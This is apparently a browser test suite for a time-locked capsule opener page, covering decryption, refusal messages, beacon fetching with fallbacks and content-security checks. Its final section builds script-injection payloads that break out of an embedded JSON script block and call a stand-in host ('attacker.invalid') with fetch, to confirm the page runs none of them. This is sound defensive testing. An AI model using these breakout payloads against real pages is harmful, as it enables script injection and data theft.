// The opener page in a real browser: it opens capsules locked to quicknet
// round 1000 with the round's genuine signature, refuses what it must with the
// texts a person reads, and touches the network only to fetch a beacon (every
// request is answered here; nothing leaves the machine). The same scenarios
// run in each engine that LATERYN_BROWSER_ENGINE names (engines/index.mjs):
// chromium (the default), firefox or webkit.
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { mkdtemp, readFile, rm, writeFile } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { after, before, describe, test } from "node:test";
import { pathToFileURL } from "node:url";
import { launchEngine } from "./engines/index.mjs";
import { fillOpenerPage } from "./fill-template.mjs";
import { BEACON_1000, BEACON_12040883, loadFixtures } from "./fixtures.mjs";
import { QUICKNET } from "./quicknet.mjs";

const TEMPLATE = process.env.LATERYN_OPENER_TEMPLATE;
// The lateryn tool, when given: hostile capsules are then packed by it, as a user packs them.
const CLI = process.env.LATERYN_CLI;
const CHAIN = QUICKNET.hash;
const PRIMARY = `https://api.drand.sh/${CHAIN}/public/1000`;
const SECONDARY = `https://drand.cloudflare.com/${CHAIN}/public/1000`;
const ARWEAVE_GRAPHQL = "https://arweave.net/graphql";
const ARWEAVE_TX = "Xq2m9F-eFHi5tVmE0HkKc7nZsPq0aL1oWbYdC3uJ4rA";

const TEXTS = {
  selfTestOk: "Self-test OK — crypto primitives verified",
  wrongPassword: "Incorrect password or corrupted capsule (AES-GCM authentication failed).",
  tooEarly: "The time secret does not exist yet — the open date has not been reached by the drand network.",
  forged: "Beacon verification failed — the signature is invalid. Do not trust this beacon.",
  timeLock:
    "The time lock did not open — the beacon's signature is genuine, but this capsule's time-lock data " +
    "does not open with it (damaged, or locked to another round or chain). Your password was not checked.",
};

let work, engine, fixtures, fixtureDir;
const openTimesMs = [];
const startTimesMs = [];

before(async () => {
  assert.ok(TEMPLATE, "LATERYN_OPENER_TEMPLATE must name the built opener template");
  work = await mkdtemp(join(tmpdir(), "lateryn-opener-"));
  ({ dir: fixtureDir, cases: fixtures } = await loadFixtures(work, TEMPLATE));
  engine = await launchEngine();
});

after(async () => {
  await engine?.close();
  if (work) await rm(work, { recursive: true, force: true });
  const browser = engine ? `${engine.name} ${engine.version}` : "no browser";
  if (startTimesMs.length)
    console.log(`# opener: time to start a small capsule's page in ${browser} (navigation to self-test done): ${startTimesMs.join(", ")} ms`);
  if (openTimesMs.length)
    console.log(`# opener: time to open a capsule in ${browser} (click to result): ${openTimesMs.join(", ")} ms`);
});

const json = (body, status = 200) => ({
  status,
  contentType: "application/json",
  headers: { "Access-Control-Allow-Origin": "*" },
  body: typeof body === "string" ? body : JSON.stringify(body),
});

const CORS_PREFLIGHT = {
  status: 204,
  headers: {
    "Access-Control-Allow-Origin": "*",
    "Access-Control-Allow-Methods": "GET, POST",
    "Access-Control-Allow-Headers": "Content-Type",
  },
};

/**
 * Opens a fixture page. `network` maps URLs to answer functions, given
 * { method, postData }; every other request beyond the page itself is cut
 * off and reported in `stray`.
 */
async function openPage(pagePath, { network = {}, clock = null, initScripts = [], onLoad = null } = {}) {
  const seen = { beacon: [], stray: [] };
  const stray = (url) => {
    if (!network[url] && !seen.stray.includes(url)) seen.stray.push(url);
  };
  const answer = ({ method, url, postData }) => {
    if (method === "OPTIONS") return CORS_PREFLIGHT;
    if (!network[url]) {
      stray(url);
      return null;
    }
    seen.beacon.push(`${method} ${url}`);
    return network[url]({ method, postData });
  };
  const started = Date.now();
  const page = await engine.openPage(pathToFileURL(pagePath).href, { clock, initScripts, network: { answer, observe: stray } });
  await onLoad?.(page);
  await page.waitFor(() => {
    const el = document.getElementById("self-test-indicator");
    return el && !el.classList.contains("running");
  }, undefined, { timeout: 60000 });
  if (pagePath === fixtures.text.page && !clock) startTimesMs.push(Date.now() - started);
  return { page, seen };
}

const text = (page, id) => page.text(`#${id}`);
const visible = (page, id) => page.visible(`#${id}`);
const classOf = (page, id) => page.attribute(`#${id}`, "class");
const shownText = (page) => page.text("#open-result-body pre");

async function pasteBeacon(page, beacon) {
  if (!(await visible(page, "manual-beacon-section"))) await page.click("#toggle-manual-beacon");
  await page.fill("#manual-beacon-input", JSON.stringify(beacon));
  await page.click("#use-manual-beacon-btn");
}

/** Types the password, presses Open and waits for the result or the error. */
async function openWith(page, password) {
  await page.fill("#password-input", password);
  const started = Date.now();
  await page.click("#open-btn");
  await page.waitForVisible("#open-result:not(.hidden), #open-error:not(.hidden)", { timeout: 60000 });
  const elapsed = Date.now() - started;
  if (await visible(page, "open-result")) openTimesMs.push(elapsed);
  assert.equal(await page.text("#open-btn"), "Open capsule");
  assert.equal(await page.enabled("#open-btn"), true);
}

describe("opening", () => {
  test("a pasted beacon and the right password show the text payload", async () => {
    const fx = fixtures.text;
    const { page, seen } = await openPage(fx.page);
    assert.equal(await text(page, "self-test-indicator"), TEXTS.selfTestOk);
    assert.match(await classOf(page, "self-test-indicator"), /\bpass\b/);
    assert.equal(await page.title(), "Test <text> — Lateryn Decryptor");
    const csp = await page.attribute('meta[http-equiv="Content-Security-Policy"]', "content");
    assert.match(csp, /; connect-src https:\/\/api\.drand\.sh https:\/\/drand\.cloudflare\.com https:\/\/arweave\.net;/);
    assert.equal(await text(page, "cap-round"), "1000");
    assert.equal(await text(page, "cap-open-date"), "2023-08-23 15:59:24 UTC");
    assert.equal(await text(page, "cap-name"), "🔒 encrypted (revealed on open)");
    assert.equal(await text(page, "time-status"), "Open date has passed (2023-08-23T15:59:24Z). Beacon should be available.");
    assert.equal(await visible(page, "open-section"), false);

    await pasteBeacon(page, BEACON_1000);
    assert.equal(await text(page, "beacon-status"), "Manual beacon accepted (round 1000). It will be BLS-verified before use.");
    await openWith(page, fx.password);
    assert.equal(await visible(page, "open-error"), false);
    const shown = await shownText(page);
    assert.equal(Buffer.from(shown).toString("hex"), fx.payloadHex);
    // Shown, and saved as the file it was sealed from.
    const saved = await page.download("#open-result-body a");
    assert.equal(saved.name, fx.name);
    assert.equal(saved.bytes.toString("hex"), fx.payloadHex);
    assert.equal(await text(page, "cap-name"), fx.name);
    assert.equal(await text(page, "cap-mime"), "text/plain");
    assert.equal(await text(page, "cap-created"), "2024-05-06 07:08:09 UTC");
    assert.deepEqual(seen, { beacon: [], stray: [] });
    await page.close();
  });

  test("an image payload is shown as an image", async () => {
    const fx = fixtures.image;
    const { page, seen } = await openPage(fx.page);
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    const img = "#open-result-body img";
    assert.equal(await page.attribute(img, "alt"), fx.name);
    assert.match(await page.attribute(img, "src"), /^blob:/);
    await page.waitFor((s) => document.querySelector(s).complete, img);
    assert.deepEqual(
      await page.evaluate((s) => [document.querySelector(s).naturalWidth, document.querySelector(s).naturalHeight], img),
      [4, 3],
    );
    assert.equal(await text(page, "cap-mime"), "image/png");
    const saved = await page.download("#open-result-body a");
    assert.equal(saved.name, fx.name);
    assert.equal(saved.bytes.toString("hex"), fx.payloadHex);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("a binary payload is offered as a download under its name", async () => {
    const fx = fixtures.binary;
    const { page, seen } = await openPage(fx.page);
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    const link = "#open-result-body a";
    assert.equal(await page.text(link), `Download ${fx.name}`);
    const download = await page.download(link);
    assert.equal(download.name, fx.name);
    assert.equal(download.bytes.toString("hex"), fx.payloadHex);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("the embedded beacon opens the capsule without any network", async () => {
    const fx = fixtures.embedded;
    const { page, seen } = await openPage(fx.page);
    assert.equal(await visible(page, "embedded-beacon-section"), true);
    await page.click("#use-embedded-beacon-btn");
    assert.equal(await text(page, "beacon-status"), "Embedded beacon loaded (round 1000). It will be BLS-verified before use.");
    await openWith(page, fx.password);
    assert.equal(Buffer.from(await shownText(page)).toString("hex"), fx.payloadHex);
    assert.deepEqual(seen, { beacon: [], stray: [] });
    await page.close();
  });
});

describe("opening capsule text in unusual spellings", () => {
  test("upper-case hex and escapes inside the hex strings read as the plain text does", async () => {
    const fx = fixtures.text;
    const capsule = JSON.parse(await readFile(join(fixtureDir, "text.capsule.json"), "utf8"));
    capsule.payload.ciphertext = capsule.payload.ciphertext.toUpperCase();
    capsule.salt = capsule.salt.toUpperCase();
    const escape = (c) => `\\u${c.charCodeAt(0).toString(16).padStart(4, "0")}`;
    // Escapes at the start, in the middle and at the end of the long hex strings.
    const spell = (hex) => escape(hex[0]) + hex.slice(1, 9) + escape(hex[9]) + escape(hex[10]) + hex.slice(11, -1) + escape(hex.at(-1));
    let capsuleText = JSON.stringify(capsule, null, 2);
    for (const hex of [capsule.payload.ciphertext, capsule.metaEnc.ct]) capsuleText = capsuleText.replace(`"${hex}"`, `"${spell(hex)}"`);
    assert.notEqual(capsuleText.indexOf("\\u00"), -1);
    const { page, seen } = await openPage(await pageFor("spelled", capsuleText));
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    assert.equal(Buffer.from(await shownText(page)).toString("hex"), fx.payloadHex);
    assert.equal(await text(page, "cap-name"), fx.name);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });
});

describe("refusals", () => {
  test("a wrong password, another round's beacon and a forged signature each read their own text", async () => {
    const fx = fixtures.text;
    const { page, seen } = await openPage(fx.page);
    assert.equal(await visible(page, "embedded-beacon-section"), false);

    await pasteBeacon(page, BEACON_1000);
    await page.fill("#password-input", "");
    await page.click("#open-btn");
    assert.equal(await text(page, "open-error"), "Enter the password.");

    await openWith(page, `${fx.password}x`);
    assert.equal(await text(page, "open-error"), TEXTS.wrongPassword);
    assert.equal(await visible(page, "open-result"), false);

    await pasteBeacon(page, BEACON_12040883);
    await openWith(page, fx.password);
    const otherRound = await text(page, "open-error");
    assert.ok(otherRound.startsWith("Decryption failed: "), otherRound);
    assert.ok(otherRound.includes("no beacon could unlock the capsule (anyOf)"), otherRound);
    assert.ok(otherRound.includes("drand-quicknet"), otherRound);
    assert.ok(otherRound.includes("Manual beacon is for round 12040883, but capsule expects round 1000"), otherRound);

    await pasteBeacon(page, { round: 1000, signature: BEACON_12040883.signature });
    await openWith(page, fx.password);
    assert.equal(await text(page, "open-error"), TEXTS.forged);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("pasted text that is not a beacon is refused before opening", async () => {
    const { page } = await openPage(fixtures.text.page);
    await page.click("#toggle-manual-beacon");
    await page.click("#use-manual-beacon-btn");
    assert.equal(await text(page, "manual-beacon-error"), "Paste the beacon JSON first.");
    await page.fill("#manual-beacon-input", '{"round":"1000","signature":"ab"}');
    await page.click("#use-manual-beacon-btn");
    assert.equal(
      await text(page, "manual-beacon-error"),
      "Invalid beacon JSON: Invalid beacon format: expected {round, signature, randomness}",
    );
    assert.equal(await visible(page, "open-section"), false);
    await page.close();
  });

  test("a clock that runs behind: only a verified beacon of the round overrules it", async () => {
    const fx = fixtures.text;
    // 30 minutes before round 1000 (2023-08-23T15:59:24Z) by the local clock.
    const { page, seen } = await openPage(fx.page, { clock: new Date("2023-08-23T15:29:24Z") });
    assert.equal(
      await text(page, "time-status"),
      "The time secret does not exist yet — the drand network has not yet published round 1000. " +
        "Opens in approximately 1 day (2023-08-23T15:59:24Z).",
    );
    assert.match(await classOf(page, "time-status"), /\bfuture\b/);
    assert.equal(await visible(page, "fetch-beacon-btn"), false);
    assert.equal(await visible(page, "manual-beacon-section"), false);
    await page.click("#toggle-manual-beacon");
    assert.equal(await visible(page, "manual-beacon-section"), true);

    // No verified beacon of round 1000: another round's, or a forged one.
    for (const beacon of [BEACON_12040883, { round: 1000, signature: BEACON_12040883.signature }]) {
      await pasteBeacon(page, beacon);
      await openWith(page, fx.password);
      assert.equal(await text(page, "open-error"), TEXTS.tooEarly);
      assert.match(await classOf(page, "time-status"), /\bfuture\b/);
    }

    // The round's genuine signature proves it was published: the clock no longer blocks.
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    assert.equal(await visible(page, "open-error"), false);
    assert.equal(Buffer.from(await shownText(page)).toString("hex"), fx.payloadHex);
    assert.equal(
      await text(page, "time-status"),
      "Round 1000 has been published: its beacon's signature verifies, " +
        "although this computer's clock reads a time before 2023-08-23T15:59:24Z.",
    );
    assert.match(await classOf(page, "time-status"), /\bpast\b/);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("a time lock that does not open with the verified beacon is not called a wrong password", async () => {
    const fx = fixtures.text;
    // The lock still names round 1000, but its tlock text was sealed to the 2036 round.
    const capsule = JSON.parse(await readFile(join(fixtureDir, "text.capsule.json"), "utf8"));
    const future = JSON.parse(await readFile(join(fixtureDir, "future.capsule.json"), "utf8"));
    capsule.unlock.beacons[0].tl = future.unlock.beacons[0].tl;
    const { page, seen } = await openPage(await pageFor("foreign-tl", JSON.stringify(capsule, null, 2)));
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    assert.equal(await text(page, "open-error"), TEXTS.timeLock);
    // The right password, the wrong one: the same answer, as the password is never reached.
    await openWith(page, `${fx.password}x`);
    assert.equal(await text(page, "open-error"), TEXTS.timeLock);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("a capsule locked to 2036 waits, by the real clock, and refuses a past round's beacon", async () => {
    const fx = fixtures.future;
    const daysLeft = () => Math.ceil((Date.parse(fx.unlockAt) - Date.now()) / 86400000);
    const before = daysLeft();
    const { page, seen } = await openPage(fx.page);
    const after = daysLeft();
    assert.equal(await text(page, "cap-open-date"), fx.unlockAt.replace("T", " ").replace(/(\.\d+)?Z$/, " UTC"));
    assert.equal(await text(page, "cap-round"), String(fx.round));
    const status = await text(page, "time-status");
    // The day count is taken when the page starts, between the two readings.
    const expected = (n) =>
      `The time secret does not exist yet — the drand network has not yet published round ${fx.round}. ` +
      `Opens in approximately ${n} ${n === 1 ? "day" : "days"} (${fx.unlockAt}).`;
    assert.ok([before, after].map(expected).includes(status), status);
    assert.match(await classOf(page, "time-status"), /\bfuture\b/);
    assert.equal(await visible(page, "fetch-beacon-btn"), false);
    assert.equal(await visible(page, "manual-beacon-section"), false);
    assert.equal(await visible(page, "embedded-beacon-section"), false);

    // A genuine beacon of an earlier round cannot stand in for the future one.
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    assert.equal(await text(page, "open-error"), TEXTS.tooEarly);
    assert.equal(await visible(page, "open-result"), false);
    assert.deepEqual(seen, { beacon: [], stray: [] });
    await page.close();
  });

  test("a capsule that fails validation turns the page into the fatal error", async () => {
    const source = await readFile(fixtures.text.page, "utf8");
    const block = /<script type="application\/json" id="lateryn-capsule">([\s\S]*?)<\/script>/.exec(source)[1];
    // Too little work, and more work than an opener should ever be asked for.
    const cases = [
      [{ m: 65535 }, "argon2id kdfParams below minimum work factor — refusing"],
      [{ t: 4294967295 }, "argon2id kdfParams above maximum work factor — refusing"],
      [{ m: 8388608 }, "argon2id kdfParams above maximum work factor — refusing"],
    ];
    for (const [params, refusal] of cases) {
      const capsule = JSON.parse(block);
      Object.assign(capsule.alg.kdfParams, params);
      const weakened = join(work, "weakened.html");
      await writeFile(weakened, fillOpenerPage(await readFile(TEMPLATE, "utf8"), JSON.stringify(capsule, null, 2)));
      const page = await engine.openPage(pathToFileURL(weakened).href);
      await page.waitForVisible(".fatal");
      assert.equal(await page.text(".fatal h2"), "Fatal error");
      assert.equal(await page.text(".fatal p"), `Failed to parse capsule: capsule: ${refusal}`);
      await page.close();
    }
  });
});

describe("fetching the beacon", () => {
  const BEACON_BODY = { ...BEACON_1000, round: 1000 };

  test("the secondary relay answers when the primary one fails", async () => {
    const fx = fixtures.text;
    const { page, seen } = await openPage(fx.page, {
      network: {
        [PRIMARY]: () => json({ error: "down" }, 503),
        [SECONDARY]: () => json(BEACON_BODY),
      },
    });
    await page.click("#fetch-beacon-btn");
    await page.waitForVisible("#beacon-status:not(.hidden)");
    assert.equal(await text(page, "beacon-status"), "Beacon obtained from live drand API (round 1000, BLS-verified before use).");
    assert.equal(await page.text("#fetch-beacon-btn"), "Re-fetch beacon");
    await openWith(page, fx.password);
    assert.equal(Buffer.from(await shownText(page)).toString("hex"), fx.payloadHex);
    assert.deepEqual(seen, { beacon: [`GET ${PRIMARY}`, `GET ${SECONDARY}`], stray: [] });
    await page.close();
  });

  test("the Arweave mirror answers when both relays fail", async () => {
    const fx = fixtures.text;
    let query = null;
    const { page, seen } = await openPage(fx.page, {
      network: {
        [PRIMARY]: () => json("", 500),
        [SECONDARY]: () => json("", 404),
        [ARWEAVE_GRAPHQL]: ({ postData }) => {
          query = JSON.parse(postData).query;
          return json({ data: { transactions: { edges: [{ node: { id: ARWEAVE_TX } }] } } });
        },
        [`https://arweave.net/${ARWEAVE_TX}`]: () => json(BEACON_BODY),
      },
    });
    await page.click("#fetch-beacon-btn");
    await page.waitForVisible("#beacon-status:not(.hidden)");
    assert.equal(await text(page, "beacon-status"), "Beacon obtained from Arweave mirror (round 1000, BLS-verified before use).");
    assert.match(query, /App-Name/);
    assert.match(query, /"Lateryn"/);
    assert.match(query, /Open-Round/);
    assert.match(query, /"1000"/);
    await openWith(page, fx.password);
    assert.equal(await visible(page, "open-result"), true);
    assert.deepEqual(seen.beacon, [`GET ${PRIMARY}`, `GET ${SECONDARY}`, `POST ${ARWEAVE_GRAPHQL}`, `GET https://arweave.net/${ARWEAVE_TX}`]);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("when every source fails the page asks for a manual paste", async () => {
    const { page, seen } = await openPage(fixtures.text.page, {
      network: {
        [PRIMARY]: () => json("", 500),
        [SECONDARY]: () => json("", 500),
        [ARWEAVE_GRAPHQL]: () => json({ data: { transactions: { edges: [] } } }),
      },
    });
    await page.click("#fetch-beacon-btn");
    await page.waitForVisible("#beacon-status:not(.hidden)");
    assert.equal(
      await text(page, "beacon-status"),
      "Could not fetch beacon: Could not fetch beacon for round 1000 from live API or Arweave mirror. Use manual paste.",
    );
    assert.match(await classOf(page, "beacon-status"), /\berror\b/);
    assert.equal(await page.text("#fetch-beacon-btn"), "Retry fetch");
    assert.equal(await visible(page, "open-section"), false);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });
});

/** A stored entry of a ZIP archive, found by walking its local headers. */
function zipEntry(zip, wanted) {
  for (let at = 0; zip.readUInt32LE(at) === 0x04034b50; ) {
    const size = zip.readUInt32LE(at + 18);
    const nameEnd = at + 30 + zip.readUInt16LE(at + 26);
    const data = nameEnd + zip.readUInt16LE(at + 28);
    if (zip.toString("utf8", at + 30, nameEnd) === wanted) return zip.subarray(data, data + size);
    at = data + size;
  }
  throw new Error(`no ${wanted} in the archive`);
}

/** The opener page of a capsule text: packed by the lateryn tool when there is one, else filled here. */
async function pageFor(name, capsuleText) {
  const page = join(work, `${name}.html`);
  if (CLI) {
    const capsule = join(work, `${name}.json`);
    const container = join(work, `${name}.zorb`);
    await writeFile(capsule, capsuleText);
    execFileSync(CLI, ["pack", capsule, container]);
    await writeFile(page, zipEntry(await readFile(container), "OPEN-ME.html"));
  } else {
    await writeFile(page, fillOpenerPage(await readFile(TEMPLATE, "utf8"), capsuleText));
  }
  return page;
}

describe("hostile capsule text", () => {
  // What the injected script would do: leave a mark and call out.
  const mark = (n) => `window.__injected=(window.__injected||[]).concat(${n});fetch('https://attacker.invalid/${n}')`;
  // Each way a string could end the capsule's script block, or make the
  // parser run past its end, in a member that neither the capsule digest
  // nor the creator signature covers: anyone passing the capsule on can add it.
  const VARIANTS = [
    ["</script >", (n) => `</script ><script>${mark(n)}</script >`],
    ["</script/>", (n) => `</script/><script>${mark(n)}</script/>`],
    ["</script and a line break", (n) => `</script\n><script>${mark(n)}</script\n>`],
    ["<!--<script", (n) => `<!--<script></script ><script>${mark(n)}</script ><!--<script>`],
  ];

  for (const [index, [what, note]] of VARIANTS.entries()) {
    test(`${what} in a storage entry: the page opens the capsule and runs nothing else`, async () => {
      const fx = fixtures.text;
      const capsule = JSON.parse(await readFile(join(fixtureDir, "text.capsule.json"), "utf8"));
      capsule.storage = [{ type: "arweave", ref: "ar://x", note: note(index + 1) }];
      const injected = () => page.evaluate(() => window.__injected);
      let page;
      const { seen } = await openPage(await pageFor(`hostile-${index + 1}`, JSON.stringify(capsule, null, 2)), {
        onLoad: async (p) => {
          page = p;
          assert.equal(await injected(), undefined);
        },
      });
      assert.equal(await text(page, "self-test-indicator"), TEXTS.selfTestOk);
      // The template's three script elements and nothing else; the capsule block reads back whole.
      assert.equal(await page.count("script"), 3);
      const block = await page.textContent("#lateryn-capsule");
      assert.deepEqual(JSON.parse(block), capsule);
      assert.equal(await text(page, "cap-round"), "1000");

      await pasteBeacon(page, BEACON_1000);
      await openWith(page, fx.password);
      assert.equal(Buffer.from(await shownText(page)).toString("hex"), fx.payloadHex);
      assert.equal(await injected(), undefined);
      assert.deepEqual(seen, { beacon: [], stray: [] });
      await page.close();
    });
  }

  test("an inline script that is not the page's own is refused by the page's policy", async () => {
    const fx = fixtures.text;
    const source = await readFile(fx.page, "utf8");
    const tampered = join(work, "tampered.html");
    await writeFile(tampered, source.replace("</body>", `<script>${mark(9)}</script>\n</body>`));
    const { page, seen } = await openPage(tampered);
    // The page's own script ran; the added one did not, refused as an inline script.
    assert.equal(await text(page, "self-test-indicator"), TEXTS.selfTestOk);
    assert.equal(await page.evaluate(() => window.__injected), undefined);
    const refusals = await page.violations();
    assert.equal(refusals.length, 1, JSON.stringify(refusals));
    assert.match(refusals[0].directive, /^script-src/);
    assert.equal(refusals[0].blocked, "inline");
    assert.deepEqual(seen.stray, []);
    await page.close();
  });
});
